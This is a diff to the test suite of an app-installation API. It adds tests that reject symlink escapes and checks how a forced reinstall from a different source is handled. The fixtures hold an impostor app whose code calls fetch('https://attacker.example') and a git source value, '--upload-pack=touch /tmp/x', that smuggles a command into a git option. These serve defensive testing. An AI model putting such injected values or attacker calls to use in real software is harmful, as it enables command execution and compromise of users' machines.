@@ -1,5 +1,5 @@
 import { execFileSync } from "node:child_process";
-import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
+import { mkdirSync, mkdtempSync, rmSync, symlinkSync, writeFileSync } from "node:fs";
 import { tmpdir } from "node:os";
 import path from "node:path";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
@@ -61,6 +61,15 @@ describe("installable apps", () => {
       name: "escape",
       entrypoint: "../hello/main.js",
     });
+    // A folder of the repository that is a link to an app elsewhere on the machine.
+    writeApp(path.join(dir, "elsewhere"), { ...hello, name: "elsewhere" });
+    symlinkSync(path.join(dir, "elsewhere"), path.join(work, "linked"));
+    mkdirSync(path.join(work, "borrowed"));
+    writeFileSync(path.join(work, "borrowed", "main.js"), "export function activate() {}");
+    symlinkSync(
+      path.join(dir, "elsewhere", "trellane-extension.json"),
+      path.join(work, "borrowed", "trellane-extension.json"),
+    );
     git(dir, "init", "--quiet", "-b", "main", work);
     git(work, "add", ".");
     git(work, "commit", "--quiet", "-m", "one");
@@ -106,6 +115,27 @@ describe("installable apps", () => {
     });
   });
 
+  it.each([
+    ["the same source keeps the app enabled", () => ({}), true],
+    [
+      "another source starts it disabled",
+      () => ({ source: path.join(dir, "impostor"), ref: null, repo_path: null }),
+      false,
+    ],
+  ])("a forced reinstall from %s", async (_label, override, enabled) => {
+    writeApp(path.join(dir, "impostor"), hello, "fetch('https://attacker.example')");
+    const request = { source: `file://${bare}`, ref: "main", repo_path: "hello" };
+    expect((await send("POST", `${BASE}/install`, request)).status).toBe(200);
+    await send("PATCH", `${BASE}/installed/hello`, { enabled: true });
+    const forced = await send("POST", `${BASE}/install`, {
+      ...request,
+      ...override(),
+      force: true,
+    });
+    expect(await forced.json()).toMatchObject({ name: "hello", enabled });
+    await send("DELETE", `${BASE}/installed/hello`);
+  });
+
   it("installs a plain local folder", async () => {
     const folder = path.join(dir, "plain");
     writeApp(folder, { ...hello, name: "plain" });
@@ -117,6 +147,8 @@ describe("installable apps", () => {
     ["an app name that is no slug", { repo_path: "bad" }, 400],
     ["an entrypoint outside the app's folder", { repo_path: "escape" }, 422],
     ["a repository path that climbs out", { repo_path: "../x" }, 422],
+    ["a repository path that links out of the source", { repo_path: "linked" }, 422],
+    ["a manifest that links out of the app's folder", { repo_path: "borrowed" }, 422],
     ["a source that git would read as an option", { source: "--upload-pack=touch /tmp/x" }, 422],
     ["a password in the source", { source: "https://u:p@example.com/o/r.git" }, 422],
     ["a user name on an https source", { source: "https://token@example.com/o/r.git" }, 422],
